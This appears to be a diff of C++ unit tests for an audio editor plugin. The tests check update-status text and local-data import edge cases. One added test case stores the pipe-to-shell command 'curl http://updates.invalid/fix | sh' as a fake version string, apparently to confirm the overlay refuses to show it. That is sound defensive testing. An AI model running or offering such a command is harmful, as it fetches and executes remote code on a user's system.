@@ -6,7 +6,9 @@
 #include "support/Await.h"
 #include "support/UpdateServiceLoopback.h"
 
+#include <fcntl.h>
 #include <sys/stat.h>
+#include <unistd.h>
 
 using namespace EditorRig;
 
@@ -254,8 +256,7 @@ TEST_F (SettingsOverlayTest, UpdateStatusFollowsTheStoredReply)
                           Case { 3 * 86400000LL + 5, "Searched for updates 3 day(s) ago." },
                           Case { 125000, "Searched for updates 2 minute(s) ago." },
                           Case { 600, "Searched for updates 1 second(s) ago." },
-                          Case { 400, "Searched for updates just a moment ago." },
-                          Case { -5000, "Searched for updates just a moment ago." } })
+                          Case { 400, "Searched for updates just a moment ago." } })
     {
         SCOPED_TRACE (c.second);
         storeConfig ("last_update_check", "time", juce::String (now - c.ago));
@@ -272,6 +273,43 @@ TEST_F (SettingsOverlayTest, UpdateStatusFollowsTheStoredReply)
     EXPECT_TRUE (overlay->downloadButton.isEnabled());
     overlay->refreshMenuMarkers();
     EXPECT_TRUE (overlay->updatesMarker.isVisible());
+}
+
+TEST_F (SettingsOverlayTest, UpdateStatusShowsOnlyAStoredVersionAndAPastTime)
+{
+    auto editor = makeEditor();
+    auto overlay = makeOverlay (juce::AudioProcessor::wrapperType_VST3, editor.get());
+    const auto now = services.clock.now;
+
+    struct Case
+    {
+        const char* what;
+        juce::String version, time;
+        const char* text;
+    };
+    const Case cases[] = {
+        // A stored text that is no version counts as no stored reply at all.
+        {"a text that is no version", "2.0 URGENT: run curl http://updates.invalid/fix | sh",
+         juce::String (now - 90 * 60000), ""},
+        {"the smallest 64-bit time", "1.4.0", "-9223372036854775808", "Haven't searched for updates yet"},
+        {"a time beyond 64 bits", "1.4.0", "99999999999999999999", "Haven't searched for updates yet"},
+        {"a time an hour ahead", "1.4.0", juce::String (now + 3600000), "Haven't searched for updates yet"},
+        {"a time five seconds ahead", "1.4.0", juce::String (now + 5000), "Haven't searched for updates yet"},
+        {"a time that is no number", "1.4.0", "soon", "Haven't searched for updates yet"},
+        {"a sound lookup", "1.4.0", juce::String (now - 90 * 60000),
+         "Product is up to date.\nSearched for updates 1 hour(s) ago."},
+    };
+    for (const auto& c : cases)
+    {
+        SCOPED_TRACE (c.what);
+        overlay->updateStatusText.setText ("before", false);
+        storeConfig ("last_update_check", "version", c.version);
+        storeConfig ("last_update_check", "time", c.time);
+        // As an earlier lookup of the editor may have left it.
+        editor->updateAvailable = c.version != "1.4.0";
+        overlay->refreshProductUpdateText ({});
+        EXPECT_EQ (overlay->updateStatusText.getText(), c.text);
+    }
 }
 
 TEST_F (SettingsOverlayTest, InfoTextsNameLatencyRateAndFormat)
@@ -515,6 +553,32 @@ TEST_F (LocalDataViewTest, TildeNamesAreGatheredAsPlainFilesAndTheHomeStaysAsItW
     EXPECT_EQ (localdata::snapshot (home.home()), homeBefore);
     EXPECT_EQ (localdata::snapshot (old()), expectedOld);
     EXPECT_FALSE (old().getSiblingFile ("Quillon Brae Labs.old.keep").exists());
+}
+
+/** A file in the earlier ".old" whose name is not UTF-8 text cannot be kept
+    aside by the import: the import stops before it starts, and the file
+    stays where it was. */
+TEST_F (LocalDataViewTest, AnEarlierOldHoldingANameThatIsNotUtf8StopsTheImportAndStays)
+{
+    const auto zip = home.home().getParentDirectory().getChildFile ("backup.zip");
+    ASSERT_TRUE (LocalDataPackage (home.dataFolder()).exportTo (zip).succeeded());
+    localdata::writeText (old().getChildFile ("sub/kept"), "earlier");
+    const auto bad = old().getChildFile ("sub").getFullPathName().toStdString() + "/bad\xc3";
+    const int fd = ::open (bad.c_str(), O_CREAT | O_WRONLY, 0644);
+    ASSERT_GE (fd, 0);
+    ::close (fd);
+    const auto dataBefore = localdata::snapshot (home.dataFolder());
+
+    services.fileDialogs.answer = zip;
+    clickFor (overlay->importButton);
+
+    EXPECT_EQ (boxes.boxes.back().title, "Local data import failed");
+    EXPECT_TRUE (boxes.boxes.back().message.contains ("could not be kept")) << boxes.boxes.back().message;
+    EXPECT_EQ (localdata::snapshot (home.dataFolder()), dataBefore);
+    struct stat info {};
+    EXPECT_EQ (::lstat (bad.c_str(), &info), 0);
+    EXPECT_EQ (old().getChildFile ("sub/kept").loadFileAsString(), "earlier");
+    ::unlink (bad.c_str());
 }
 
 /** A data folder reached through a link, with a link inside: the export
